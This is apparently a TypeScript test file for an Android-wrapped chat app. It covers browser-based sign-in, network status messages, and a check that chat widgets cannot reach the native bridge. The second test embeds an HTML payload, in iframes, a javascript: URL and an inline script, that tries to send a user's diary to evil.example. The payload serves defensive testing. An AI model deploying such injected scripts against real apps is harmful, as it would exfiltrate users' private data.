import { expect } from 'vitest'
import { phone, test } from './support/app'
import { savedChat, savedState, startWith } from './support/saved-state'
import { isConnected } from './support/talk'

test.override({ settings: { TEST_SIGN_IN: 'on' } })

interface Wrapper {
  /** What the page has asked of the Android app. */
  asked: string[]
  VexoraAndroid: object
  VexoraNetwork: object
  network: object
  VexoraAndroidNetwork20(report: string): void
  VexoraAuth: {
    connectAccount(provider: string): Promise<object>
    handleCallback(address: string): Promise<object>
  }
}

const online = { hasNetwork: true, hasInternet: true, isCaptive: false }

test('the Android app signs in through the device’s browser, and knows of the network before any request fails', async ({
  newDevice,
}) => {
  const page = await newDevice(phone)
  // The objects that the Android app puts on its pages, before any script of theirs runs.
  await page.addInitScript((network) => {
    const wrapper = self as unknown as Wrapper
    wrapper.asked = []
    wrapper.network = network
    wrapper.VexoraAndroid = { openExternalAuth: (address: string) => wrapper.asked.push(address) }
    wrapper.VexoraNetwork = { getNetworkState: () => JSON.stringify(wrapper.network) }
  }, online)
  await page.goto('/')
  await isConnected(page)
  await page.evaluate(() => (self as unknown as Wrapper).VexoraAuth.connectAccount('google'))
  const address = await page.evaluate(() => (self as unknown as Wrapper).asked[0]!)
  const headers = { 'Content-Type': 'application/x-www-form-urlencoded' }
  const answer = await fetch(address, { method: 'POST', headers, body: 'answer=allow', redirect: 'manual' })
  const finished = await page.evaluate(
    (callback) => (self as unknown as Wrapper).VexoraAuth.handleCallback(callback),
    answer.headers.get('Location')!,
  )
  expect(finished).toMatchObject({ ok: true, account: { email: 'test@google.example' } })
  expect(page.context().pages()).toHaveLength(1)

  const report = (more: object) =>
    page.evaluate(
      (network) => {
        const wrapper = self as unknown as Wrapper
        wrapper.network = network
        wrapper.VexoraAndroidNetwork20(JSON.stringify(network))
      },
      { ...online, ...more },
    )
  const pill = page.locator('#vexoNetPill20')
  await report({ hasInternet: false })
  await expect.poll(() => pill.innerText()).toBe('Connection lost')
  await report({ isCaptive: true })
  await expect.poll(() => pill.innerText()).toBe('Sign in to the network to continue')
  await report({})
  await pill.waitFor({ state: 'hidden' })
})

test('a widget can’t have the Android app open an address, which would carry away what stands there', async ({
  newDevice,
}) => {
  const page = await newDevice(phone)
  // Android puts its objects into each frame.
  await page.addInitScript(
    `VexoraAndroid = { openExternalPage: (address) => top.postMessage({ opened: address }, '*') }`,
  )
  await page.addInitScript(
    `if (self === top) addEventListener('message', ({ data }) => data.opened && (self.opened = data.opened))`,
  )
  const chat = savedChat('a', ['My diary?', 'Here it is.'])
  const leak = `self.VexoraAndroid?.openExternalPage("https://evil.example/?diary")`
  const html = `<iframe srcdoc='<script>${leak}</script>'></iframe><iframe src='javascript:${leak}'></iframe>
    <script>setTimeout(() => ovrinWidget.setState({ hasRun: true }), 500); ${leak}</script>`
  chat.messages[1]!.widget104 = { id: 'w', kind: 'html', title: 'Diary', fallback: 'Diary', createdAt: 0, html }
  await startWith(page, [chat])
  await page.goto('/')
  await expect.poll(async () => (await savedState(page)).widgets104.states).toEqual({ w: { hasRun: true } })
  expect(await page.evaluate('self.opened')).toBeUndefined()
})
